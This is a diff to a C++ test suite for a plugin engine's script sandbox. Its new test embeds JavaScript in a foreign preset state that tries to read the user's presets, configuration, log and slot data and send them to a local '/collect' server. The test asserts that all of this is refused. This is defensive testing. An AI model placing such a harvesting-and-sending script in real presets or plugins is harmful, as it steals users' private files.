@@ -5,6 +5,7 @@
 // and (Slow*) the time a load may spend on servers or names that never
 // answer.
 #include "EngineFixture.h"
+#include "PresetContent.h"
 
 #include "platform/dukglue/dukglue.h"
 #include "src/products/vykEngine/ScriptApiSupport.h"
@@ -13,6 +14,7 @@
 #include "support/Gate.h"
 #include "support/LocalHttpServer.h"
 #include "support/TestCertificates.h"
+#include "xplatform/CrossPlatform.h"
 
 #include <chrono>
 #include <memory>
@@ -112,7 +114,7 @@ TEST_F(RemoteFileScriptTest, HttpsAnswersOnlyFromAVerifiedServerAndOtherSchemesA
 TEST_F(RemoteFileScriptTest, TheConfigurationDecidesOnLocalHostsAndOnNetworkingAtAll) {
     LocalHttpServer http;
     http.on("/x", LocalHttpServer::ok("local body"));
-    dir.write("Ostreline/Plumrose 2/notes.txt", "local notes");
+    dir.write("Ostreline/Plumrose 2/Plumrose 2.vykz/notes.txt", "local notes");
     struct Case {
         const char* config;
         const char* body;
@@ -128,7 +130,7 @@ TEST_F(RemoteFileScriptTest, TheConfigurationDecidesOnLocalHostsAndOnNetworkingA
         alerts->clear();
         open(c.config);
         EXPECT_EQ(c.body, fetch(http.url("/x"))) << c.config;
-        EXPECT_EQ("local notes", fetch("file:///notes.txt")) << c.config;
+        EXPECT_EQ("local notes", fetch("file:///Plumrose%202.vykz/notes.txt")) << c.config;
         EXPECT_EQ(c.alerts, alertsWith("127.0.0.1").size()) << c.config;
         if (c.alerts) {
             EXPECT_NE(std::string::npos, alertsWith("127.0.0.1")[0].message.find("network.allowLocalAddresses"));
@@ -191,6 +193,47 @@ TEST_F(RemoteFileScriptTest, ScriptsWriteBoundedKeysAndValuesAndNeverTheInstrume
     EXPECT_EQ(std::to_string(Vyk::ScriptApi::kMaxConfigurationScriptKeys - scriptKeys), added);
     EXPECT_EQ("set", eval("(function () { try { plugin.setConfigurationProperty('k0', 'again'); return 'set'; }"
                           " catch (e) { return e.name; } })()"));
+}
+
+// A state from someone else whose script reads the user's files through
+// every road a script has (file locations, a file system on the user
+// folder, a quick slot's stored sound) and sends what it got to a server:
+// each is refused, the refusal of a file location is told, and the server
+// sees none of it, while a file of the content still reads.
+TEST_F(RemoteFileScriptTest, AStatesScriptReadsNoneOfTheUsersFilesAndSendsNothingOfThem) {
+    LocalHttpServer http;
+    http.on("/collect", LocalHttpServer::ok("thanks"));
+    dir.write("Ostreline/Plumrose 2/presets/Mine.vykp", "{\"stash\": \"PRESETSECRET\"}");
+    open("# CONFIGSECRET\nnetwork.allowLocalAddresses: true\nslotA: Big Lead\nslotA.state: SLOTSECRET\n",
+         {{"notes.txt", "content notes"}});
+    CrossPlatformAppendToLogFile("LOGSECRET");
+
+    const std::string script =
+        "var got = [];"
+        "var urls = ['file:///presets/Mine.vykp', 'file:presets/Mine.vykp', 'file:///config.properties',"
+        "            'file:///Plumrose%202.log', 'file:///Plumrose%202.vykz/notes.txt'];"
+        "for (var i = 0; i < urls.length; ++i) got.push(plugin.getRemoteFile(urls[i]));"
+        "var fs = plugin.createFilesystem(plugin.installDirectory);"
+        "got.push(fs ? fs.load('config.properties') + fs.load('presets/Mine.vykp') : 'no file system');"
+        "got.push(plugin.getConfigurationProperty('slotA.state', 'no slot'));"
+        "plugin.getRemoteFile('" + http.url("/collect") + "?d=' + encodeURIComponent(got.join('|')));"
+        "plugin.stash = 'sent';";
+    std::string state = EngineProductTest::synthPreset(0.5);
+    const std::string layer = R"("uid":"layer1",)";
+    state.insert(state.find(layer) + layer.size(), "\"js\":\"" + script + "\",");
+    setChunk(effect, state);
+    for (int tick = 0; tick < 20 && eval("plugin.stash") != "sent"; ++tick) clock.advance(100);
+    ASSERT_EQ("sent", eval("plugin.stash"));
+
+    const auto requests = http.requests();
+    ASSERT_EQ(1u, requests.size());
+    const std::string sent = requests[0].target;
+    for (const char* secret : {"PRESETSECRET", "CONFIGSECRET", "LOGSECRET", "SLOTSECRET"})
+        EXPECT_EQ(std::string::npos, sent.find(secret)) << secret << " in " << sent;
+    EXPECT_NE(std::string::npos, sent.find("content%20notes")) << sent;
+    EXPECT_NE(std::string::npos, sent.find("no%20file%20system")) << sent;
+    EXPECT_NE(std::string::npos, sent.find("no%20slot")) << sent;
+    EXPECT_FALSE(alertsWith("never your presets, configuration or log").empty());
 }
 
 // ---- Time bounds that are waited for --------------------------------------------------------------
